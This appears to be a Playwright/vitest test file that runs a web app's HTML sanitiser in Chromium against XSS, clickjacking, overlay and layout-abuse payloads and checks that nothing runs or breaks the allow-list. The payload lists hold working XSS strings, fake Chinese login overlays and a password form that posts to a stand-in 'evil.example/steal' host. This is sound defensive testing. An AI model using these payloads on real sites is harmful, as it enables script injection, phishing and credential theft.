// The two sanitiser profiles against script and takeover payloads, in Chromium's own
// parser: nothing runs, and what is left keeps to the profile.
import { readFileSync } from 'node:fs'
import { join } from 'node:path'
import { afterAll, beforeAll, describe, expect, it } from 'vitest'
import { build, type Rolldown } from 'vite'
import type { Browser, Page } from 'playwright-core'
import { launchBrowser } from './browser'

/**
 * Nearly every entry tries to reach alert or msgbox, which beforeAll swaps for a counter, so a
 * payload that runs is counted and opens no dialog. The spellings differ on purpose: upper case,
 * character entities, unclosed tags, and svg or math content that the HTML parser treats by other
 * rules. Both profiles get the whole list.
 */
const SCRIPT_PAYLOADS = [
  '<script>alert(1)</script>',
  '<SCRIPT SRC=//x.example/x.js></SCRIPT>',
  '<img src=x onerror=alert(1)>',
  '<img src="/a.png" onload="alert(1)">',
  '<svg onload=alert(1)><circle r=1></svg>',
  '<svg><script>alert(1)</script></svg>',
  '<math><mi xlink:href="javascript:alert(1)">x</mi></math>',
  '<a href="javascript:alert(1)">x</a>',
  '<a href="JaVaScRiPt:alert(1)">x</a>',
  '<a href="jav&#x09;ascript:alert(1)">x</a>',
  '<a href="&#106;avascript:alert(1)">x</a>',
  '<a href="data:text/html,<script>alert(1)</script>">x</a>',
  '<a href="vbscript:msgbox(1)">x</a>',
  '<iframe src="javascript:alert(1)"></iframe>',
  '<iframe srcdoc="<script>alert(1)</script>"></iframe>',
  '<object data="javascript:alert(1)"></object>',
  '<embed src="javascript:alert(1)">',
  '<body onload=alert(1)>',
  '<details open ontoggle=alert(1)>',
  '<video><source onerror="alert(1)"></video>',
  '<audio src=x onerror=alert(1)>',
  '<input autofocus onfocus=alert(1)>',
  '<select autofocus onfocus=alert(1)></select>',
  '<textarea autofocus onfocus=alert(1)></textarea>',
  '<marquee onstart=alert(1)>x</marquee>',
  '<div style="background:url(javascript:alert(1))">x</div>',
  '<div style="width: expression(alert(1))">x</div>',
  '<p onclick="alert(1)" onmouseover="alert(1)">x</p>',
  '<form><button formaction="javascript:alert(1)">x</button></form>',
  '<isindex action="javascript:alert(1)" type=submit>',
  '<base href="javascript:alert(1)//">',
  '<meta http-equiv="refresh" content="0;url=javascript:alert(1)">',
  '<link rel=stylesheet href="javascript:alert(1)">',
  '<table background="javascript:alert(1)"><tr><td>x</td></tr></table>',
  '<noscript><p title="</noscript><img src=x onerror=alert(1)>">',
  '<style><img src="</style><img src=x onerror=alert(1)//">',
  '<template><script>alert(1)</script></template>',
  '<xmp><img src=x onerror=alert(1)></xmp>',
  '<a href="https://ok.example" onclick="alert(1)">x</a>',
  '"><script>alert(1)</script>',
  '<scr<script>ipt>alert(1)</scr</script>ipt>',
  '<img """><script>alert(1)</script>">',
  '<frameset onload=alert(1)>',
  '<math><mtext><table><mglyph><style><img src=x onerror=alert(1)>',
  '<form><math><mtext></form><form><mglyph><style></math><img src onerror=alert(1)>',
  '<svg><style><img src=x onerror=alert(1)></style></svg>',
  '<img src=1 onerror=alert(1)><p>正文</p><img src=2 onerror=alert(1)>',
]

/** Pictures and blocks larger than the screen, and off-site links around them. */
const LAYOUT_PAYLOADS = [
  '<a href="https://evil.example/"><img src="/pictures/bg.jpg" width="2000" height="3000"></a>',
  '<a href="https://evil.example/"><div style="height: 3000px; background-color: #fff">会话已过期，请点击重新登录</div></a>',
  '<a href="https://evil.example/"><p style="padding: 1000px">段落</p></a>',
  '<a href="https://evil.example/"><table width="3000"><tr><td height="3000">表格</td></tr></table></a>',
  '<a href="https://evil.example/" style="padding: 2000px; border: 900px solid #fff">点此</a>',
  '<a href="https://evil.example/"><span style="font-size: 300px; line-height: 3000px; padding: 900px">大</span></a>',
  '<a href="https://evil.example/">第一行<br>第二行</a>',
  '<span style="font-size: 2000px"><a href="https://evil.example/">大</a></span>',
  '<span style="font-size: 6em"><span style="font-size: 6em"><a href="https://evil.example/">大</a></span></span>',
  '<p style="line-height: 3000px"><a href="https://evil.example/">行</a></p>',
  '<div style="width: 3000px; height: 3000px; background-color: #fff">大块</div>',
  '<img src="/pictures/bg.jpg" style="width: 3000px; height: 5000px">',
  '<img src="/pictures/bg.jpg" width="3000">',
  '<p style="height: 100em">高</p>',
  '<table width="3000" style="height: 9000px"><tr><td>表</td></tr></table>',
]

/**
 * These need no script to do harm, so the run counter says nothing about them. They are judged by
 * the element, attribute, style and position checks in showAll. A plain https link is allowed in
 * the body profile, provided it carries the target and rel that showAll asks for.
 */
const TAKEOVER_PAYLOADS = [
  '<div style="position:fixed;top:0;left:0;width:100%;height:100%;z-index:99999;background:#fff">登录已失效，请重新输入密码</div>',
  '<span style="position: absolute; inset: 0">覆盖</span>',
  '<form action="https://evil.example/steal"><input type="password" name="p"><button>确定</button></form>',
  '<style>.tab-bar{display:none}</style>标题',
  '<a href="https://evil.example">点此领取</a>',
  '<img src="https://tracker.example/pixel.gif?u=1">',
  '<div style="transform: scale(50)">大</div>',
  '<p style="margin-top: -400px">上移</p>',
  '<p style="width: 100vw; height: 100vh">铺满</p>',
  '<p style="margin:0 -1px">负边距</p>',
  '<span class="van-overlay">遮罩</span>',
  '<iframe src="https://evil.example"></iframe>',
  '<object data="https://evil.example/x.swf"></object>',
  '<embed src="https://evil.example/x.swf">',
  '<svg width="2000" height="2000"><rect width="2000" height="2000"/></svg>',
  '<div style="background-image: url(https://tracker.example/p.gif)">x</div>',
  '<span style="color: red; position: fixed">混合</span>',
  '<span style="color: &quot;a; position: fixed&quot;">引号</span>',
  '<span style="co\\lor: red; position\\3a fixed">转义</span>',
  '<a href="//evil.example/x">协议相对</a>',
  '<img src="//tracker.example/p.gif">',
  '<link rel="stylesheet" href="https://evil.example/x.css">',
  '<base href="https://evil.example/">',
  '<div id="app" name="userinfo">遮蔽</div>',
  '<select><option>x</option></select><textarea>y</textarea>',
  '<p>前</p><form><input type="password"></form><p>后</p>',
]

/**
 * The allow-list is written out here instead of being read from the sanitiser, so a sanitiser that
 * starts letting more through fails the tests until this list is changed too. An entry in styles
 * also covers the longer names that begin with it and a hyphen.
 */
const INLINE = {
  tags: ['b', 'strong', 'i', 'em', 'u', 's', 'sub', 'sup', 'br', 'span', 'font'],
  attributes: ['style', 'color'],
  styles: ['color', 'background-color', 'font-weight', 'font-style', 'text-decoration'],
}
/**
 * Built on INLINE by spreading, so whatever is allowed inline is allowed in a body as well. The
 * word span stands in two lists with two meanings: the element among the tags, and the column
 * count of col and colgroup among the attributes.
 */
const BODY = {
  tags: [...INLINE.tags, 'p', 'div', 'hr', 'h1', 'h2', 'h3', 'h4', 'h5', 'h6', 'ul', 'ol', 'li', 'blockquote',
    'table', 'caption', 'colgroup', 'col', 'thead', 'tbody', 'tfoot', 'tr', 'th', 'td', 'pre', 'code', 'img', 'a'],
  attributes: [...INLINE.attributes, 'class', 'href', 'src', 'alt', 'title', 'width', 'height', 'colspan', 'rowspan', 'span', 'data-list', 'target', 'rel'],
  styles: [...INLINE.styles, 'text-decoration-line', 'text-decoration-color', 'text-align', 'text-indent', 'font-size', 'font-family',
    'line-height', 'letter-spacing', 'vertical-align', 'white-space', 'word-break', 'list-style-type',
    'margin', 'margin-top', 'margin-right', 'margin-bottom', 'margin-left', 'padding', 'padding-top', 'padding-right',
    'padding-bottom', 'padding-left', 'border', 'border-top', 'border-right', 'border-bottom', 'border-left', 'border-color',
    'border-style', 'border-width', 'border-collapse', 'width', 'max-width', 'height'],
}
type Rules = typeof INLINE

/** The sanitiser as a script for the page: window.sanitize.{sanitizeHtml, sanitizeInlineHtml}. */
async function sanitiserScript(): Promise<string> {
  // The bundle is built in memory: with write off, vite returns the code and leaves no files
  // behind. The iife format with the name sanitize puts the module's exports on one global object,
  // which showAll then indexes by profile name. With configFile off, the project's own vite
  // settings play no part.
  const output = (await build({
    configFile: false,
    logLevel: 'silent',
    build: {
      write: false,
      minify: false,
      lib: { entry: join(import.meta.dirname, '..', 'src', 'utils', 'sanitize.ts'), name: 'sanitize', formats: ['iife'] },
    },
  })) as Rolldown.RolldownOutput[]
  // A library build returns one result for each format. There is one format here, so the first
  // result is the only one, and its first output is the entry chunk.
  return output[0].output[0].code
}

/**
 * The count belongs to the page and is set to zero once, in beforeAll. The second profile's
 * outcome would therefore still include runs left by the first.
 */
interface Outcome {
  runs: number
  breaches: string[]
}

/** Sanitises each payload, shows it in the page and reports scripts run and breaches of the profile. */
function showAll(page: Page, profile: 'sanitizeHtml' | 'sanitizeInlineHtml', payloads: string[], rules: Rules): Promise<Outcome> {
  // The callback is sent to the browser as source text, so it cannot see variables of this module.
  // Everything it needs goes in through the argument object, and only plain data comes back.
  return page.evaluate(async ({ profile, payloads, rules }) => {
    const w = window as unknown as { runs: number; sanitize: Record<string, (h: string) => string> }
    const found: string[] = []
    const host = document.getElementById('host')!
    for (const payload of payloads) {
      const out = w.sanitize[profile](payload)
      const box = document.createElement('div')
      // Script elements inserted through innerHTML do not execute, but handlers such as onerror
      // do. A leftover script element is therefore caught by the tag check below, and a leftover
      // handler by the attribute check and, if it fires, by the counter.
      box.innerHTML = out
      host.append(box)
      for (const el of Array.from(box.querySelectorAll('*'))) {
        const tag = el.localName
        const at = `${payload} → ${out}: `
        if (!rules.tags.includes(tag)) found.push(`${at}element ${tag}`)
        for (const { name, value } of Array.from(el.attributes)) {
          if (!rules.attributes.includes(name)) found.push(`${at}attribute ${name}`)
          // A link must name http or https in full. With that, "//evil.example/x" is a breach when
          // it is left in place, and so is any relative address.
          if (name === 'href' && !/^https?:\/\//i.test(value)) found.push(`${at}link ${value}`)
          // A picture may also come from a path on the own host. "/a.png" passes, while
          // "//tracker.example/p.gif" fails because the lookahead refuses a second slash, and a
          // bare "x" fails as well.
          if (name === 'src' && !/^(https?:\/\/|\/(?!\/))/i.test(value)) found.push(`${at}picture ${value}`)
          // Each class name has to start with ql-, so "van-overlay" is reported and cannot borrow
          // the app's own styling. An empty class attribute is reported too, as the pattern needs
          // at least one name.
          if (name === 'class' && !/^(ql-[a-z0-9-]+\s*)+$/.test(value)) found.push(`${at}class ${value}`)
        }
        // An anchor that has lost its href is exempt, since it leads nowhere. The rel text is
        // compared as a whole, so the same two words in another order count as a breach.
        if (tag === 'a' && el.hasAttribute('href') && (el.getAttribute('target') !== '_blank' || el.getAttribute('rel') !== 'noopener noreferrer')) {
          found.push(`${at}link opened inside`)
        }
        // Reads the declarations as the browser parsed them, not the attribute text, so CSS
        // escapes and quoted strings are already resolved.
        const style = (el as HTMLElement).style
        for (let i = 0; i < style.length; i++) {
          const property = style[i]
          // The browser lists shorthands by their longhands, hence the prefix match: "margin: 0
          // -1px" arrives as margin-top, margin-right and so on, all covered by margin. A
          // background shorthand would bring in background-image, which background-color does not
          // cover, and be reported.
          const longhandOf = rules.styles.find((s) => property === s || property.startsWith(`${s}-`))
          if (!longhandOf) found.push(`${at}style ${property}`)
          const value = style.getPropertyValue(property)
          // Looks at values of allowed properties too. "margin-top: -400px" has a permitted name
          // but matches the minus sign before a digit, and "width: 100vw" matches on its unit.
          if (/url\(|-\d|vw|vh|vmin|vmax/.test(value)) found.push(`${at}style ${property}: ${value}`)
        }
        const box2 = el.getBoundingClientRect()
        if (getComputedStyle(el).position !== 'static') found.push(`${at}positioned`)
        // One pixel of slack absorbs fractional layout positions. Both tops are measured against
        // the viewport, so the comparison holds wherever the page is scrolled.
        if (box2.top < host.getBoundingClientRect().top - 1) found.push(`${at}lifted above its place`)
      }
    }
    // Error and load events arrive after the markup is inserted. Reading the counter without this
    // pause could give 0 before a handler had its turn.
    await new Promise((done) => setTimeout(done, 500))
    return { runs: w.runs, breaches: found }
  }, { profile, payloads, rules })
}

let browser: Browser
let page: Page

beforeAll(async () => {
  const script = await sanitiserScript()
  browser = await launchBrowser()
  page = await browser.newPage({ viewport: { width: 390, height: 844 } })
  // pictures are 2000 x 3000, larger than any screen
  const picture = '<svg xmlns="http://www.w3.org/2000/svg" width="2000" height="3000"><rect width="2000" height="3000" fill="#eee"/></svg>'
  // Every request is answered here, so nothing reaches the network and app.example need not exist.
  // Addresses ending in .jpg get the large picture. Others get the HTML page, which is no valid
  // image, so a payload such as "img src=x" does raise its error event.
  await page.route('**/*', (route) => route.request().url().endsWith('.jpg')
    ? route.fulfill({ contentType: 'image/svg+xml', body: picture })
    : route.fulfill({ contentType: 'text/html', body: '<!doctype html><body><div id="host"></div></body>' }))
  await page.goto('http://app.example/')
  // This has to follow goto, because a navigation replaces the window and would drop the counter.
  // The sanitiser script is added afterwards for the same reason, and the tests never navigate
  // again.
  await page.evaluate(() => {
    const w = window as unknown as { runs: number; alert: () => void; msgbox: () => void }
    w.runs = 0
    w.alert = () => void w.runs++
    w.msgbox = w.alert
  })
  await page.addScriptTag({ content: script })
})

afterAll(async () => {
  await browser?.close()
})

describe.each([
  ['inline', 'sanitizeInlineHtml', INLINE],
  ['body', 'sanitizeHtml', BODY],
] as const)('the %s profile in the browser', (_name, profile, rules) => {
  it('runs no script and keeps to the profile for every payload', async () => {
    // Both lists go through in one call, and each breach text holds the payload and its sanitised
    // form, so a failure shows which entry caused it.
    const outcome = await showAll(page, profile, [...SCRIPT_PAYLOADS, ...TAKEOVER_PAYLOADS], rules)
    expect(outcome.breaches).toEqual([])
    expect(outcome.runs).toBe(0)
  })
})

describe('the body profile lays out takeover pictures and blocks', () => {
  it.each(LAYOUT_PAYLOADS)('%s stays inside the content, with no off-site link over the screen', async (payload) => {
    const found = await page.evaluate(async ({ payload, maxHeight }) => {
      const w = window as unknown as { sanitize: Record<string, (h: string) => string> }
      const host = document.getElementById('host')!
      // Replaces whatever earlier tests left in the host, so one payload at a time is measured
      // from the top of the page.
      host.innerHTML = w.sanitize.sanitizeHtml(payload)
      // Sizes mean little until the pictures are decoded, as an unloaded one may take up no room.
      // A failed decode is swallowed so that the remaining elements still get measured.
      await Promise.all(Array.from(host.querySelectorAll('img')).map((img) => img.decode().catch(() => undefined)))
      const problems: string[] = []
      const width = host.getBoundingClientRect().width
      for (const el of Array.from(host.querySelectorAll('*'))) {
        const box = el.getBoundingClientRect()
        if (box.width > width + 1) problems.push(`${el.localName} ${Math.round(box.width)} px wide`)
        // The limit works out at 1600 + 100 = 1700 px. A 2000 x 3000 picture scaled to a host 374
        // px wide would be 561 px high and pass, while a block left at 3000 px would not.
        if (box.height > maxHeight + 100) problems.push(`${el.localName} ${Math.round(box.height)} px high`)
        if (el.localName === 'a' && box.height > 100) problems.push(`a link ${Math.round(box.height)} px high`)
      }
      // the five points the audit probed: corners and centre of the screen
      const points = [[20, 120], [370, 120], [195, 422], [20, 800], [370, 800]]
      // The points are viewport coordinates and lie within the 390 x 844 screen. Using closest
      // also finds a link when the topmost element is a picture or block inside it.
      for (const [x, y] of points) {
        const link = document.elementFromPoint(x, y)?.closest('a')
        if (link) problems.push(`a link under ${x},${y}`)
      }
      // an off-site address stays in sight: as the link, or as text where the link was taken apart
      const address = 'https://evil.example/'
      if (payload.includes(address) && !(host.textContent ?? '').includes(address) && !host.querySelector(`a[href="${address}"]`)) {
        problems.push('the address is gone')
      }
      // Empties the host before the result is asserted outside the page, so a failing payload does
      // not disturb the next one.
      host.innerHTML = ''
      return problems
    }, { payload, maxHeight: 1600 })
    expect(found).toEqual([])
  })
})

/** Text made larger by nesting, and links around long text or preformatted lines. */
const OFFSITE = 'https://evil.example/'
const huge = (depth: number, inner: string) => '<span class="ql-size-huge">'.repeat(depth) + inner + '</span>'.repeat(depth)
const TEXT_PAYLOADS = [
  ['six nested huge classes', huge(6, `<a href="${OFFSITE}">点此</a>`)],
  ['a huge class in the largest allowed size', `<span style="font-size: 64px">${huge(2, `<a href="${OFFSITE}">点此</a>`)}</span>`],
  ['nested headings and classes', `<h1>${huge(3, `<a href="${OFFSITE}">标题</a>`)}</h1>`],
  ['300 repetitions at the largest allowed size', `<span style="font-size: 64px"><a href="${OFFSITE}">${'点此领取'.repeat(300)}</a></span>`],
  ['a long Latin text', `<a href="${OFFSITE}">${'click here now '.repeat(200)}</a>`],
  ['60 preformatted lines', `<p style="white-space: pre"><a href="${OFFSITE}">${'重新登录\n'.repeat(60)}</a></p>`],
  ['60 lines in a pre block', `<pre><a href="${OFFSITE}">${'重新登录\n'.repeat(60)}</a></pre>`],
]

describe('the body profile keeps text and links in their place, as the rich text style sheet lays them out', () => {
  beforeAll(async () => {
    await page.addStyleTag({ content: readFileSync(join(import.meta.dirname, '..', 'src', 'styles', 'rich-text.css'), 'utf8') })
  })

  it.each(TEXT_PAYLOADS)('%s: no text above 64 px, no link beyond a few lines, the address in sight', async (_name, payload) => {
    const found = await page.evaluate(async ({ payload, address }) => {
      const w = window as unknown as { sanitize: Record<string, (h: string) => string> }
      const host = document.getElementById('host')!
      host.className = 'rich-text'
      host.innerHTML = w.sanitize.sanitizeHtml(payload)
      const problems: string[] = []
      for (const el of Array.from(host.querySelectorAll('*'))) {
        const font = parseFloat(getComputedStyle(el).fontSize)
        if (font > 64.5) problems.push(`${el.localName} at ${Math.round(font)} px`)
        if (el.localName !== 'a') continue
        const lines = new Set(Array.from(el.getClientRects()).map((r) => Math.round(r.top))).size
        if (lines > 4) problems.push(`a link over ${lines} lines`)
        if (el.getBoundingClientRect().height > 4 * 64 * 1.5) problems.push(`a link ${Math.round(el.getBoundingClientRect().height)} px high`)
      }
      if (!(host.textContent ?? '').includes(address) && !host.querySelector(`a[href="${address}"]`)) problems.push('the address is gone')
      host.innerHTML = ''
      host.className = ''
      return problems
    }, { payload, address: OFFSITE })
    expect(found).toEqual([])
  })

  it('keeps ordinary sizes and short links as they were written', async () => {
    const out = await page.evaluate(() => {
      const w = window as unknown as { sanitize: Record<string, (h: string) => string> }
      return w.sanitize.sanitizeHtml('<p><span class="ql-size-huge">大标题</span><span class="ql-size-large"><a href="https://ok.example/">课程链接</a></span></p>')
    })
    expect(out).toContain('<span class="ql-size-huge">大标题</span>')
    expect(out).toMatch(/<span class="ql-size-large"><a href="https:\/\/ok.example\/"[^>]*>课程链接<\/a><\/span>/)
  })
})

it('the page counts scripts that do run', async () => {
  // the probe itself works: unsanitised markup does run
  const runs = await page.evaluate(async () => {
    const w = window as unknown as { runs: number }
    // The counter is never reset, so only the difference counts. The unknown scheme "x:" makes the
    // picture fail once, which should add exactly 1. Were it 0, the zero runs in the profile tests
    // would prove nothing.
    const before = w.runs
    document.getElementById('host')!.insertAdjacentHTML('beforeend', '<img src="x:" onerror="alert(1)">')
    await new Promise((done) => setTimeout(done, 300))
    return w.runs - before
  })
  expect(runs).toBe(1)
})
